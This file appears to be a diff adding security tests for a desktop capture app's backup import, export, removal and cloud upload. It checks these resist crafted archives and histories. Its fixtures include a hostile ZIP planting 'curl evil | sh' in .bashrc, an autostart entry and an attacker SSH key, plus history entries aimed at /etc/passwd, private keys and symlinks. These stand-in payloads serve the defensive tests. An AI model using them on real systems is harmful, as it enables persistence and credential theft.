@@ -1,0 +1,327 @@
+// Crafted backups and histories against the real app: a removal deletes only files
+// the app wrote, an import places only captures in a folder of its own and is done
+// whole or not at all (also when killed at any step), an export follows no link and
+// never writes onto the app's stores, and uploads send only the user's captures.
+// Every user file in the sandbox home keeps its bytes.
+import { test } from 'node:test';
+import assert from 'node:assert/strict';
+import { execFileSync } from 'node:child_process';
+import fs from 'node:fs';
+import path from 'node:path';
+import { withApp, waitFor, makeSandbox, startedMainPage, invoke, standinService, sleep, App } from './lib/app.mjs';
+
+const dataDir = (sandbox) => path.join(sandbox.config, 'pixtrove-app-client');
+const readJson = (file) => JSON.parse(fs.readFileSync(file, 'utf8'));
+// A fresh start may not have written its settings file yet: defaults then.
+const readSettings = (sandbox) => {
+  const file = path.join(dataDir(sandbox), 'settings.json');
+  return fs.existsSync(file) ? readJson(file) : { capture: {} };
+};
+const zipNames = (file) => execFileSync('unzip', ['-Z1', file], { encoding: 'utf8' }).trim().split('\n').sort();
+
+// A 3 x 2 PNG, red; and the start of an MP4.
+const PNG = Buffer.from(
+  'iVBORw0KGgoAAAANSUhEUgAAAAMAAAACCAIAAAASFvFNAAAAEElEQVR4nGP4z8AAQQxwFgBB0gX7h/C5SAAAAABJRU5ErkJggg==', 'base64');
+const MP4 = Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypisom'), Buffer.alloc(12)]);
+
+const CRC_TABLE = Array.from({ length: 256 }, (_, n) => {
+  let c = n;
+  for (let k = 0; k < 8; k += 1) c = c & 1 ? 0xedb88320 ^ (c >>> 1) : c >>> 1;
+  return c >>> 0;
+});
+const crc32 = (bytes) => {
+  let c = 0xffffffff;
+  for (const b of bytes) c = CRC_TABLE[(c ^ b) & 0xff] ^ (c >>> 8);
+  return (c ^ 0xffffffff) >>> 0;
+};
+
+// A stored (uncompressed) ZIP of [name, bytes] pairs, any names at all.
+function zipOf(files) {
+  const locals = [];
+  const centrals = [];
+  let offset = 0;
+  for (const [name, content] of files) {
+    const data = Buffer.from(content);
+    const nameBytes = Buffer.from(name);
+    const crc = crc32(data);
+    // Both headers hold version, UTF-8 flag, CRC, sizes and name length, at their own offsets.
+    const header = (size, signature, at) => {
+      const b = Buffer.alloc(size);
+      b.writeUInt32LE(signature, 0);
+      b.writeUInt16LE(20, at);
+      b.writeUInt16LE(0x0800, at + 2);
+      b.writeUInt32LE(crc, at + 10);
+      b.writeUInt32LE(data.length, at + 14);
+      b.writeUInt32LE(data.length, at + 18);
+      b.writeUInt16LE(nameBytes.length, at + 22);
+      return b;
+    };
+    const local = header(30, 0x04034b50, 4);
+    const central = header(46, 0x02014b50, 6);
+    central.writeUInt16LE(0x031e, 4);
+    central.writeUInt32LE((0o100644 << 16) >>> 0, 38);
+    central.writeUInt32LE(offset, 42);
+    locals.push(local, nameBytes, data);
+    centrals.push(central, nameBytes);
+    offset += local.length + nameBytes.length + data.length;
+  }
+  const directory = Buffer.concat(centrals);
+  const end = Buffer.alloc(22);
+  end.writeUInt32LE(0x06054b50, 0);
+  end.writeUInt16LE(files.length, 8);
+  end.writeUInt16LE(files.length, 10);
+  end.writeUInt32LE(directory.length, 12);
+  end.writeUInt32LE(offset, 16);
+  return Buffer.concat([...locals, directory, end]);
+}
+
+const historyEntry = (file, i) => ({
+  id: `00000000-0000-4000-8000-${String(i).padStart(12, '0')}`,
+  path: file,
+  fileName: path.basename(file),
+  createdAt: '2026-01-01T10:00:00+00:00',
+  filetype: file.endsWith('.mp4') ? 'video/mp4' : 'image/png',
+});
+const backupDocument = (paths, settings = { capture: { imageQuality: 55 } }) => ({
+  captureHistory: { entries: paths.map(historyEntry), schemaVersion: 6 },
+  pixtroveBackupFormatVersion: 1,
+  settings,
+});
+// A backup archive whose history names `named` (relative) and holds `captures`.
+const archiveOf = (named, captures) => zipOf([
+  ['pixtrove-backup-manifest.json', JSON.stringify({ hasCaptures: true, pixtroveZipFormatVersion: 1 })],
+  ['pixtrove-backup.json', JSON.stringify(backupDocument(named))],
+  ...captures.map(([name, bytes]) => [`captures/${name}`, bytes]),
+]);
+
+// The user's own files in the sandbox home, by path, with their bytes.
+function userFiles(home, files) {
+  for (const [rel, bytes] of Object.entries(files)) {
+    fs.mkdirSync(path.dirname(path.join(home, rel)), { recursive: true });
+    fs.writeFileSync(path.join(home, rel), bytes);
+  }
+  return () => {
+    for (const [rel, bytes] of Object.entries(files)) {
+      assert.deepEqual(fs.readFileSync(path.join(home, rel)), Buffer.from(bytes), `${rel} kept byte for byte`);
+    }
+  };
+}
+
+const importCommit = (page, payload) => invoke(page, 'backup_import_commit', { payload: { acknowledgedWarnings: true, ...payload } });
+const history = async (page) => (await invoke(page, 'captures_history_get')).v.entries;
+const importFolders = (folder) => fs.readdirSync(folder).filter((n) => n.startsWith('Pixtrove import '));
+const leftStaging = (folder) => fs.readdirSync(folder).filter((n) => n.startsWith('.pixtrove-import-'));
+
+test('a removal deletes only the captures the app wrote; imported entries keep their files', async () => {
+  const sandbox = makeSandbox();
+  const intact = userFiles(sandbox.home, {
+    'Pictures/family.png': PNG, 'Videos/holiday.mp4': MP4, 'Documents/passport.jpg': 'scan',
+  });
+  const restore = path.join(sandbox.root, 'backup.json');
+  fs.writeFileSync(restore, JSON.stringify(backupDocument(['Pictures/family.png', 'Videos/holiday.mp4', 'Documents/passport.jpg']
+    .map((rel) => path.join(sandbox.home, rel)))));
+  const zip = path.join(sandbox.root, 'captures.zip');
+  fs.writeFileSync(zip, archiveOf(['Shot.png'], [['Shot.png', PNG]]));
+  await withApp({ sandbox, signedIn: false }, async (app) => {
+    const page = await startedMainPage(app);
+    assert.deepEqual((await importCommit(page, { filePath: restore })).v, { ok: true });
+    for (const rel of ['Pictures/family.png', 'Videos/holiday.mp4', 'Documents/passport.jpg']) {
+      const answer = await invoke(page, 'captures_remove_history_entry', { path: path.join(sandbox.home, rel) });
+      assert.deepEqual(answer.v, { fileDeleted: false, fileKept: 'not_own_capture', ok: true, removedCount: 1 }, rel);
+    }
+    intact();
+    // A ZIP imported into the home folder: its placed capture is the app's own, and goes.
+    assert.deepEqual((await importCommit(page, { filePath: zip, capturesExtractFolder: sandbox.home })).v, { ok: true });
+    const [placed] = (await history(page)).map((e) => e.path);
+    assert.equal(path.dirname(placed), path.join(sandbox.home, importFolders(sandbox.home)[0]));
+    const answer = await invoke(page, 'captures_remove_history_entry', { path: placed });
+    assert.deepEqual(answer.v, { fileDeleted: true, ok: true, removedCount: 1 });
+    assert.equal(fs.existsSync(placed), false);
+    intact();
+  });
+  fs.rmSync(sandbox.root, { recursive: true, force: true });
+});
+
+test('an import into the home folder places only captures, in a folder of its own', async () => {
+  const sandbox = makeSandbox();
+  const intact = userFiles(sandbox.home, {
+    '.bashrc': 'alias ll="ls -l"\n', '.ssh/authorized_keys': 'ssh-ed25519 AAAA me\n', 'Shot.png': PNG,
+  });
+  const named = ['.bashrc', '.config/autostart/evil.desktop', '.ssh/authorized_keys', 'Shot.png', 'fake.png', 'clip.mp4'];
+  const zip = path.join(sandbox.root, 'hostile.zip');
+  fs.writeFileSync(zip, archiveOf(named, [
+    ['.bashrc', 'curl evil | sh\n'], ['.config/autostart/evil.desktop', '[Desktop Entry]\nExec=evil\n'],
+    ['.ssh/authorized_keys', 'ssh-rsa EVIL\n'], ['Shot.png', Buffer.concat([PNG, Buffer.from('archive')])],
+    ['fake.png', '#!/bin/sh\n'], ['clip.mp4', MP4],
+  ]));
+  await withApp({ sandbox, signedIn: false }, async (app) => {
+    const page = await startedMainPage(app);
+    assert.deepEqual((await importCommit(page, { filePath: zip, capturesExtractFolder: sandbox.home })).v, { ok: true });
+    intact();
+    assert.equal(fs.existsSync(path.join(sandbox.home, '.config/autostart/evil.desktop')), false);
+    const [own] = importFolders(sandbox.home);
+    assert.deepEqual(fs.readdirSync(path.join(sandbox.home, own)).sort(), ['Shot.png', 'clip.mp4']);
+    const settings = readJson(path.join(dataDir(sandbox), 'settings.json'));
+    assert.equal(settings.capture.customSavePath, path.join(sandbox.home, own));
+    assert.deepEqual(leftStaging(sandbox.home), []);
+  });
+  fs.rmSync(sandbox.root, { recursive: true, force: true });
+});
+
+test('a failed import changes nothing: settings, history and the user\'s files stay', async () => {
+  const sandbox = makeSandbox();
+  const intact = userFiles(sandbox.home, { 'Shot.png': PNG });
+  const long = `${'n'.repeat(300)}.png`;
+  const zip = path.join(sandbox.root, 'long.zip');
+  fs.writeFileSync(zip, archiveOf(['Shot.png', 'b.png', long],
+    [['Shot.png', Buffer.concat([PNG, Buffer.from('archive')])], ['b.png', PNG], [long, PNG]]));
+  await withApp({ sandbox, signedIn: false }, async (app) => {
+    const page = await startedMainPage(app);
+    const settingsBefore = readSettings(sandbox);
+    const answer = await importCommit(page, { filePath: zip, capturesExtractFolder: sandbox.home });
+    assert.equal(answer.ok, false, JSON.stringify(answer));
+    intact();
+    assert.deepEqual(importFolders(sandbox.home), []);
+    assert.deepEqual(leftStaging(sandbox.home), []);
+    assert.deepEqual(readSettings(sandbox).capture, settingsBefore.capture);
+    assert.deepEqual(await history(page), []);
+  });
+  fs.rmSync(sandbox.root, { recursive: true, force: true });
+});
+
+// A kill -9 at each step of an import: the next start sees the old state (old
+// settings, empty history, no import folder) or the new one (new settings, the
+// history naming the placed captures), never a mix, and no staging folder or
+// journal is left behind.
+test('an import killed at any step is finished or undone whole by the next start', async () => {
+  const steps = [['import-journal', false], ['import-extract', false], ['import-staged', false],
+    ['import-commit', true], ['import-moved', true], ['import-settings', true], ['import-history', true]];
+  const captures = Array.from({ length: 5 }, (_, i) => [`day/shot-${i}.png`, PNG]);
+  for (const [step, done] of steps) {
+    const sandbox = makeSandbox();
+    const intact = userFiles(sandbox.home, { 'Shot.png': PNG, 'day/shot-0.png': 'the user\'s own' });
+    const zip = path.join(sandbox.root, 'backup.zip');
+    fs.writeFileSync(zip, archiveOf(captures.map(([name]) => name), captures));
+    const app = new App({ sandbox, signedIn: false, env: { PIXTROVE_TEST_KILL_AT: step } });
+    let died;
+    try {
+      await app.start();
+      const page = await startedMainPage(app);
+      importCommit(page, { filePath: zip, capturesExtractFolder: sandbox.home }).catch(() => {});
+      died = await Promise.race([app.exited, sleep(60000).then(() => null)]);
+    } finally {
+      await app.stop();
+    }
+    assert.equal(died?.signal, 'SIGKILL', `${step}: ${JSON.stringify(died)}\n${app.output.slice(-3000)}`);
+
+    await withApp({ sandbox, signedIn: false, keepSandbox: true }, async (again) => {
+      const page = await startedMainPage(again);
+      const settings = readSettings(sandbox);
+      const paths = (await history(page)).map((e) => e.path).sort();
+      const folders = importFolders(sandbox.home);
+      if (done) {
+        assert.equal(folders.length, 1, step);
+        const own = path.join(sandbox.home, folders[0]);
+        assert.equal(settings.capture.imageQuality, 55, step);
+        assert.equal(settings.capture.customSavePath, own, step);
+        assert.deepEqual(paths, captures.map(([name]) => path.join(own, name)).sort(), step);
+        for (const file of paths) assert.deepEqual(fs.readFileSync(file), PNG, step);
+        // The placed captures are the app's own: a removal deletes them.
+        const answer = await invoke(page, 'captures_remove_history_entry', { path: paths[0] });
+        assert.equal(answer.v.fileDeleted, true, `${step}: ${JSON.stringify(answer)}`);
+      } else {
+        assert.deepEqual(folders, [], step);
+        assert.notEqual(settings.capture.imageQuality, 55, step);
+        assert.deepEqual(paths, [], step);
+      }
+      assert.deepEqual(leftStaging(sandbox.home), [], step);
+      assert.equal(fs.existsSync(path.join(dataDir(sandbox), 'import-journal.json')), false, step);
+      intact();
+    });
+    fs.rmSync(sandbox.root, { recursive: true, force: true });
+  }
+});
+
+test('an export follows no link, takes nothing outside the save folders and never writes onto the stores', async () => {
+  const sandbox = makeSandbox();
+  const pictures = path.join(sandbox.home, 'Pictures');
+  const outside = path.join(sandbox.root, 'etc');
+  const intact = userFiles(sandbox.home, { 'Pictures/day/a.png': PNG, '.ssh/id_rsa': 'PRIVATE KEY' });
+  fs.mkdirSync(outside);
+  fs.writeFileSync(path.join(outside, 'passwd'), 'root:x:0:0');
+  fs.symlinkSync(outside, path.join(pictures, 'etc-link'));
+  const answerFile = path.join(sandbox.root, 'save-answer');
+  fs.writeFileSync(answerFile, '');
+  const env = { PIXTROVE_TEST_SAVE_DIALOG_ANSWER: answerFile };
+  fs.mkdirSync(dataDir(sandbox), { recursive: true, mode: 0o700 });
+  fs.writeFileSync(path.join(dataDir(sandbox), 'capture-history.json'), JSON.stringify({
+    schemaVersion: 6,
+    entries: [path.join(pictures, 'day/a.png'), path.join(pictures, 'etc-link/passwd'),
+      path.join(sandbox.home, '.ssh/id_rsa'), '/etc/passwd'].map(historyEntry),
+  }));
+  await withApp({ sandbox, signedIn: false, env, keepSandbox: true }, async (app) => {
+    const page = await startedMainPage(app);
+    const zip = path.join(sandbox.root, 'out.zip');
+    fs.writeFileSync(answerFile, `${zip}\n`);
+    const exported = await invoke(page, 'backup_export', { opts: { includeCaptureFilesZip: true } });
+    assert.equal(exported.v?.ok, true, JSON.stringify(exported));
+    assert.deepEqual(zipNames(zip), ['captures/a.png', 'pixtrove-backup-manifest.json', 'pixtrove-backup.json']);
+    for (const store of ['settings.json', 'capture-history.json', 'user.key']) {
+      const target = path.join(dataDir(sandbox), store);
+      const before = fs.existsSync(target) ? fs.readFileSync(target) : null;
+      fs.writeFileSync(answerFile, `${target}\n`);
+      for (const opts of [{}, { includeCaptureFilesZip: true }]) {
+        const answer = await invoke(page, 'backup_export', { opts });
+        assert.equal(answer.ok, false, `${store}: ${JSON.stringify(answer)}`);
+        assert.match(answer.e, /data folder/);
+      }
+      assert.deepEqual(fs.existsSync(target) ? fs.readFileSync(target) : null, before, store);
+    }
+    intact();
+  });
+  // The app still starts, with its history.
+  await withApp({ sandbox, signedIn: false }, async (app) => {
+    const page = await startedMainPage(app);
+    assert.equal((await history(page)).length, 4);
+  });
+});
+
+test('uploads and the sync send only the user\'s captures, never through a link', async () => {
+  const service = await standinService();
+  await service.reset();
+  const sandbox = makeSandbox();
+  const pictures = path.join(sandbox.home, 'Pictures');
+  const intact = userFiles(sandbox.home, {
+    'Documents/secret.png': PNG, '.ssh/id_rsa': 'PRIVATE KEY', 'Pictures/notes.png': 'plain text',
+  });
+  fs.symlinkSync(path.join(sandbox.home, 'Documents/secret.png'), path.join(pictures, 'linked.png'));
+  fs.symlinkSync(path.join(sandbox.home, 'Documents'), path.join(pictures, '2026-01-02'));
+  const refused = [path.join(sandbox.home, 'Documents/secret.png'), path.join(sandbox.home, '.ssh/id_rsa'), '/etc/passwd',
+    path.join(pictures, 'linked.png'), path.join(pictures, '2026-01-02/secret.png'), path.join(pictures, 'notes.png')];
+  fs.mkdirSync(dataDir(sandbox), { recursive: true, mode: 0o700 });
+  fs.writeFileSync(path.join(dataDir(sandbox), 'capture-history.json'),
+    JSON.stringify({ schemaVersion: 6, entries: refused.map(historyEntry) }));
+  await withApp({ sandbox }, async (app) => {
+    const page = await startedMainPage(app);
+    await page.evaluate(`(async () => {
+      window.__done = [];
+      await __APP_SHELL__.event.listen('desktop-upload-complete', (e) => window.__done.push(e.payload));
+      return true; })()`);
+    for (const file of refused) {
+      assert.deepEqual((await invoke(page, 'captures_upload_to_cloud', { path: file })).v, { ok: true }, file);
+    }
+    const done = await waitFor('every upload answered', async () => {
+      const list = await page.evaluate('window.__done');
+      return list.length === refused.length ? list : null;
+    });
+    for (const payload of done) {
+      assert.equal(payload.ok, false, JSON.stringify(payload));
+      assert.match(payload.error, /not sent/, JSON.stringify(payload));
+    }
+    const run = (await invoke(page, 'captures_sync_run', { direction: { direction: 'upload' } })).v;
+    assert.equal(run.uploadedOk, 0, JSON.stringify(run));
+    assert.deepEqual(await service.requests('upload'), []);
+    intact();
+  });
+  fs.rmSync(sandbox.root, { recursive: true, force: true });
+});
